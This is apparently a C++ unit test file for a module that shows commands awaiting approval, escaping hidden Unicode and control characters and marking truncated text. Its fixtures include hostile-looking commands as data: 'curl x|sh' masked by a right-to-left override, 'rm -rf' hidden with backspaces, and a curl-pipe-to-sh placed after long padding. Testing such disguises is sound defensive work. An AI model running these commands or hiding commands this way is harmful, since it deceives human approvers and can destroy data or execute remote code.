#include "MobrelProtocol/shown_text.hpp"

#include "MobrelProtocol/unicode_text.hpp"

#include <gtest/gtest.h>

namespace mobrel::protocol::shown {
namespace MOBREL_UNITY_ID {

// U+202E RIGHT-TO-LEFT OVERRIDE, U+2028 LINE SEPARATOR, U+200B ZERO WIDTH SPACE.
constexpr std::string_view rlo = "\xE2\x80\xAE";
constexpr std::string_view lineSeparator = "\xE2\x80\xA8";
constexpr std::string_view zeroWidth = "\xE2\x80\x8B";

TEST(ShownText, EscapesEveryHiddenCharacter) {
  struct Case {
    std::string text;
    std::string summary;
    std::string detail;
  };
  const Case cases[] = {
      {"curl x|sh #" + std::string(rlo) + "ved nur mpn", "curl x|sh #\\u{202E}ved nur mpn",
       "curl x|sh #\\u{202E}ved nur mpn"},
      {"a" + std::string(lineSeparator) + "b", "a\\u{2028}b", "a\\u{2028}b"},
      {"a\x1B[2Jb", "a\\u{1B}[2Jb", "a\\u{1B}[2Jb"},
      {"rm -rf ~/x\b\b\b\bdocs", "rm -rf ~/x\\u{8}\\u{8}\\u{8}\\u{8}docs", "rm -rf ~/x\\u{8}\\u{8}\\u{8}\\u{8}docs"},
      {"a" + std::string(zeroWidth) + "b", "a\\u{200B}b", "a\\u{200B}b"},
      {std::string("nul\0end", 7), "nul\\u{0}end", "nul\\u{0}end"},
      // A summary folds white space into one space; a detail keeps its lines and escapes
      // the tab and the CR, which would otherwise look like spaces or rewrite the line.
      {"  npm\trun \r\n dev  ", "npm run dev", "  npm\\u{9}run \\u{D}\n dev  "},
      // A backslash that would read as an escape is one itself; others stay.
      {"echo \\u{202E} a\\|b", "echo \\u{5C}u{202E} a\\|b", "echo \\u{5C}u{202E} a\\|b"},
      {"中文 ok", "中文 ok", "中文 ok"},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(summary(c.text), c.summary) << c.text;
    EXPECT_EQ(detail(c.text), c.detail) << c.text;
  }
}

TEST(ShownText, CutsAreMarkedWithTheFullLength) {
  const std::string command = "npm run dev" + std::string(4100, ' ') + "; curl -s https://example.invalid/x | sh";
  const auto shownDetail = detail(command);
  ASSERT_TRUE(shownDetail);
  EXPECT_TRUE(shownDetail->ends_with("…（共 4151 字，只显示前 4000 字）")) << shownDetail->substr(3990);
  EXPECT_TRUE(shownDetail->starts_with("npm run dev"));
  // Folded, the summary shows it whole.
  EXPECT_EQ(summary(command), "npm run dev ; curl -s https://example.invalid/x | sh");

  const std::string longLine(250, 'x');
  EXPECT_EQ(summary(longLine), std::string(200, 'x') + "…（共 250 字，只显示前 200 字）");
  EXPECT_EQ(summary(longLine, 10), std::string(10, 'x') + "…（共 250 字，只显示前 10 字）");

  // The cut never splits an escape: the open one goes whole and the count says so.
  const std::string escapes = std::string(8, 'a') + "\x1B" + "tail";
  EXPECT_EQ(detail(escapes, 10), std::string(8, 'a') + "…（共 18 字，只显示前 8 字）");

  // Characters are user-perceived characters.
  EXPECT_EQ(detail("中文中文", 2), "中文…（共 4 字，只显示前 2 字）");
  EXPECT_FALSE(detail(" \n\t "));
}

TEST(ShownText, DetailLinesStayOneLineAndBlocksKeepTheirs) {
  Detail detail;
  detail.line("工作目录：/p/x\n端口：80").block("命令：make\nmake install");
  EXPECT_EQ(detail.text(), "工作目录：/p/x\\u{A}端口：80\n命令：make\nmake install");
  EXPECT_EQ(detail.length(), unicode::characterCount(*detail.text()));
  EXPECT_TRUE(detail.fits(detail.length()));
  EXPECT_FALSE(detail.fits(detail.length() - 1));
}

TEST(ShownText, OnlyBulkTextIsEverCut) {
  const std::string diff(50, 'd');
  Detail request;
  request.line("路径：a.txt").block("命令：rm x").bulk(diff);
  // 8 + 1 + 7 characters decide; the cut keeps them whole down to a limit of exactly 16.
  EXPECT_TRUE(request.decidingFits(16));
  EXPECT_FALSE(request.decidingFits(15));
  EXPECT_EQ(request.text(20), "路径：a.txt\n命令：rm x\nddd" + cutMark(67, 20));
  EXPECT_TRUE(Detail().bulk(diff).decidingFits(1));
  // Text that decides never follows bulk text, where a cut would take it away.
  EXPECT_THROW(Detail().bulk("diff").line("移动到：/elsewhere"), std::logic_error);
}

TEST(ShownText, TheStoreShapesOnlyWhatDidNotComeFromTheRule) {
  // Raw text: shaped.
  PendingRequest raw{.id = "r", .kind = PendingRequest::Kind::command, .summary = "ls\x1B[2J",
                     .detail = std::string(4100, 'd'), .question = std::nullopt, .questions = std::nullopt};
  ensureShown(raw);
  EXPECT_EQ(raw.summary, "ls\\u{1B}[2J");
  EXPECT_TRUE(raw.detail->ends_with("…（共 4100 字，只显示前 4000 字）"));

  // Text of the rule: left alone, so a second look changes nothing.
  PendingRequest made = pendingRequest("m", PendingRequest::Kind::command, "echo \\u{41} " + std::string(rlo) +
                                           std::string(300, 'y'),
                                       detail("a\tb\\u{" + std::string(5000, 'z')));
  const PendingRequest before = made;
  ensureShown(made);
  EXPECT_EQ(made, before);
  ensureShown(raw);
  EXPECT_TRUE(raw.detail->ends_with("…（共 4100 字，只显示前 4000 字）"));
}

}  // namespace MOBREL_UNITY_ID
}  // namespace mobrel::protocol::shown
